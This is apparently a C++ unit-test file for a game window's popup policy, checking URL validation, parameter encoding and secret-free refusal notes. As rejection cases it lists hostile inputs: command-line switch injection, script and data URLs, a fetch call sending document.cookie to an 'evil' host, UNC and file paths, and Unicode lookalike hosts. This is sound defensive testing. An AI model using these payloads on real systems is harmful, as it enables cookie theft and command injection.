// What the game window does with a page's request for a new page: which dispositions start an instance, which
// addresses may become its home, and the parameters it gets.
#include <gtest/gtest.h>

#include <string>

#include "gamewindow/popup_policy.h"

namespace {

TEST(PopupPolicy, Dispositions) {
  for (int d = -1; d <= 10; ++d) EXPECT_EQ(lzg::StartsNewInstance(d), d >= 3 && d <= 6) << d;
}

TEST(PopupPolicy, ParametersAreOneArgumentThatIsNoSwitch) {
  struct Case { std::wstring in, out; } cases[] = {
      {L"http://g.example/play?id=7&x=1", L"http://g.example/play?id=7&x=1"},
      {L"http://a b/c --type=renderer", L"http://a%20b/c%20--type=renderer"},
      {L"http://x/\"q\"", L"http://x/%22q%22"},
      {L"http://x/\t\r\n\x01", L"http://x/%09%0D%0A%01"},
      {L"--type=renderer", L"%2D-type=renderer"},
      {L"/c calc", L"%2Fc%20calc"},
      {L"http://x/%41", L"http://x/%41"},
      {L"http://游戏.cn/路径", L"http://游戏.cn/路径"},
      {L"", L""},
  };
  for (const auto& c : cases) EXPECT_EQ(lzg::EncodePopupParameters(c.in), c.out);
}

TEST(PopupPolicy, OnlyWebAddressesWithAHostStartAnInstance) {
  struct Case { std::wstring url; bool starts; } cases[] = {
      // http and https with a host, in any letter case
      {L"http://g.example/play?id=7", true},
      {L"https://g.example/", true},
      {L"HTTPS://G.EXAMPLE/A", true},
      {L"hTtP://g.example", true},
      {L"http://g.example?x=1", true},
      {L"http://g.example#top", true},
      {L"http://g.example.:8080/", true},
      {L"http://g.example:0/", true},
      {L"http://g.example:65535/x", true},
      {L"http://user@g.example/", true},
      {L"http://user:p%40ss@g.example:81/", true},
      {L"http://a-b_c.example/", true},
      {L"http://127.0.0.1:8000/", true},
      {L"http://[::1]/", true},
      {L"http://[::]:443/", true},
      {L"http://[2001:DB8::ff00:42:8329]:8080/x", true},
      {L"http://[1:2:3:4:5:6:7:8]/", true},
      {L"http://[::ffff:192.0.2.1]/", true},
      {L"http://[1:2:3:4:5:6:7::]/", true},
      {L"http://xn--fiq228c.example/", true},
      {L"http://游戏.cn/路径?名=值#片段", true},
      {L"https://澜舟阁.中国/", true},
      {L"http://g.example/中文 空格\t\"x\"", true},      // blanks and quotes past the host: encoded
      {L"http://g.example/back\\slash\\\\share", true},  // backslashes past the host: a path
      {L"", true},                                       // the profile-0 instance
      // every other scheme
      {L"file://host/share/x.html", false},
      {L"FILE:///C:/Windows/win.ini", false},
      {L"file:\\\\host\\share", false},
      {L"javascript:alert(document.cookie)", false},
      {L"JavaScript:void(0)", false},
      {L"data:text/html,<script>alert(1)</script>", false},
      {L"about:blank", false},
      {L"ftp://host/x", false},
      {L"mailto:a@example.com", false},
      {L"lzgame://start?x", false},
      {L"ms-settings:privacy", false},
      {L"search-ms:query=x&crumb=location:\\\\host\\share", false},
      {L"httpx://g.example/", false},
      {L"http2://g.example/", false},
      {L"https+x://g.example/", false},
      {L"c:\\Windows\\System32\\calc.exe", false},
      // UNC paths and scheme-less text
      {L"\\\\host\\share\\x", false},
      {L"//host/share/x", false},
      {L"\\\\?\\UNC\\host\\share", false},
      {L"g.example/play", false},
      {L"--type=renderer", false},
      {L"/c calc", false},
      {L"-", false},
      {L":", false},
      // http without a host, or a host only the engine's mending would find
      {L"http:", false},
      {L"http://", false},
      {L"https://", false},
      {L"http:///x", false},
      {L"http:////host/x", false},
      {L"http:host/x", false},
      {L"http:/host/x", false},
      {L"http:\\\\host\\share", false},
      {L"http:\\/host/x", false},
      {L"http:/\\host/x", false},
      {L"http://host\\share", false},
      {L"http://host\\@g.example/", false},
      {L"http://?x", false},
      {L"http://#x", false},
      {L"http://:80/", false},
      {L"http://@g.example/", false},
      {L"http://a@b@g.example/", false},
      {L"http://user:pa ss@g.example/", false},
      {L"http://u%4@g.example/", false},
      {L"http://./", false},
      {L"http://../", false},
      {L"http://a..b/", false},
      {L"http://.a/", false},
      // ports
      {L"http://g.example:/", false},
      {L"http://g.example:65536/", false},
      {L"http://g.example:8o/", false},
      {L"http://g.example:80:80/", false},
      {L"http://g.example:-1/", false},
      {L"http://g.example:000080/", false},
      // IPv6 literals
      {L"http://[]/", false},
      {L"http://[::1/", false},
      {L"http://::1/", false},
      {L"http://[::1]x/", false},
      {L"http://[::1]:/", false},
      {L"http://[:::]/", false},
      {L"http://[1::2::3]/", false},
      {L"http://[1:2:3:4:5:6:7]/", false},
      {L"http://[1:2:3:4:5:6:7:8:9]/", false},
      {L"http://[1:2:3:4:5:6:7:8::]/", false},
      {L"http://[12345::]/", false},
      {L"http://[1:]/", false},
      {L"http://[:1]/", false},
      {L"http://[g::]/", false},
      {L"http://[fe80::1%25eth0]/", false},
      {L"http://[::1.2.3]/", false},
      {L"http://[::1.2.3.256]/", false},
      {L"http://[::01.2.3.4]/", false},
      {L"http://[::1.2.3.4:5]/", false},
      {L"http://[::host]/", false},
      // blanks, controls and encodings in or around the host
      {L" http://g.example/", false},
      {L"\thttp://g.example/", false},
      {L"http://g.example/ ", false},
      {L"http://g.example/\n", false},
      {L"http://g.example/\x7f", false},
      {std::wstring(L"http://g.example/\0", 18), false},
      {L"ht\ttp://g.example/", false},
      {L"http:/\t/g.example/", false},
      {L"http://g.ex\tample/", false},
      {L"http://g.example /", false},
      {L"http://g.example\r\n/", false},
      {L"http://%67.example/", false},
      {L"http://%5C%5Chost%5Cshare/", false},
      {L"http://g.example%2F/", false},
      {L"http://g!example/", false},
      {L"http://g\"example/", false},
      {L"http://g<example/", false},
      {L"http://g|example/", false},
      {L"ｈｔｔｐ://g.example/", false},
      {L"http://host／share/", false},       // fullwidth solidus
      {L"http://host＼share/", false},       // fullwidth reverse solidus
      {L"http://host﹨share/", false},       // small reverse solidus
      {L"http://evil＠g.example/", false},   // fullwidth commercial at
      {L"http://g。example/", false},        // ideographic full stop
      {L"http://g\u3000example/", false},    // ideographic space
      {L"http://g\u00a0example/", false},    // no-break space
      {L"http://g\u200bexample/", false},    // zero-width space
      {L"http://g\u202eelpmaxe/", false},    // right-to-left override
      {L"http://g\ufeffexample/", false},
      {L"http://a\u2100c/", false},          // account of: "a/c" once mapped
      {L"http://g\ue000example/", false},    // private use
      {L"http://g\xd800" L"example/", false},    // a lone surrogate
  };
  for (const auto& c : cases) EXPECT_EQ(lzg::MayStartInstanceFor(c.url), c.starts) << testing::PrintToString(c.url);
}

TEST(PopupPolicy, OneDecisionStartsWithEncodedParametersOrRecordsOnlyTheScheme) {
  const lzg::InstanceStart web = lzg::InstanceStartFor(L"http://g.example/a b?t=\"1\"");
  EXPECT_TRUE(web.start);
  EXPECT_EQ(web.parameters, L"http://g.example/a%20b?t=%221%22");
  EXPECT_TRUE(web.note.empty());

  const lzg::InstanceStart empty = lzg::InstanceStartFor(L"");
  EXPECT_TRUE(empty.start);
  EXPECT_TRUE(empty.parameters.empty());

  struct Case { std::wstring url, note; } cases[] = {
      {L"file://host/share/x.html?token=SECRET",
       L"New instance refused: address with scheme \"file\" (37 characters)"},
      {L"JavaScript:fetch('//evil/'+document.cookie)//SECRET",
       L"New instance refused: address with scheme \"javascript\" (51 characters)"},
      {L"\\\\host\\share\\SECRET", L"New instance refused: address without a scheme (19 characters)"},
      {L"http://user:SECRET@/x", L"New instance refused: malformed address with scheme \"http\" (21 characters)"},
      {L"HTTPS:\\\\host\\SECRET", L"New instance refused: malformed address with scheme \"https\" (19 characters)"},
      {L"averyveryverylongschemename:SECRET",
       L"New instance refused: address with scheme \"averyveryverylon...\" (34 characters)"},
      {L"中文:SECRET", L"New instance refused: address without a scheme (9 characters)"},
  };
  for (const auto& c : cases) {
    const lzg::InstanceStart refused = lzg::InstanceStartFor(c.url);
    EXPECT_FALSE(refused.start) << testing::PrintToString(c.url);
    EXPECT_TRUE(refused.parameters.empty());
    EXPECT_EQ(refused.note, c.note);
    EXPECT_EQ(refused.note.find(L"SECRET"), std::wstring::npos);
  }
}

// Which addresses the engine opens itself, and which name another program that the game's page may not hand the
// player to; the note names the scheme and the length only.
TEST(PopupPolicy, OtherProgramsAreTheSchemesTheEngineDoesNotHandle) {
  struct Case {
    const wchar_t* url;
    bool engine;
  } cases[] = {
      {L"http://game.example/", true},      {L"HTTPS://game.example/", true}, {L"ws://x/", true},
      {L"wss://x/", true},                  {L"ftp://x/", true},              {L"file:///C:/x", true},
      {L"data:text/html,x", true},          {L"about:blank", true},           {L"blob:http://x/1", true},
      {L"filesystem:http://x/t", true},     {L"javascript:void(0)", true},    {L"chrome://version", true},
      {L"chrome-devtools://x", true},       {L"chrome-error://chromewebdata/", true},
      {L"view-source:http://x/", true},     {L"game.example/play", true},     {L"", true},
      {L"/relative", true},                 {L"tencent://message/?uin=1", false},
      {L"weixin://dl/chat", false},         {L"mailto:kf@example.com", false}, {L"Tencent://x", false},
      {L"ms-settings:privacy", false},      {L"steam://run/1", false},        {L"httpx://x", false},
  };
  for (const auto& c : cases) EXPECT_EQ(lzg::EngineHandlesScheme(c.url), c.engine) << testing::PrintToString(c.url);

  EXPECT_EQ(lzg::RefusedNavigationNote(L"tencent://message/?uin=1"),
            L"Navigation to another program refused: address with scheme \"tencent\" (24 characters)");
  const std::wstring note = lzg::RefusedNavigationNote(L"weixin://SECRET-TOKEN");
  EXPECT_EQ(note.find(L"SECRET"), std::wstring::npos);
  EXPECT_NE(note.find(L"\"weixin\""), std::wstring::npos);
}

}  // namespace
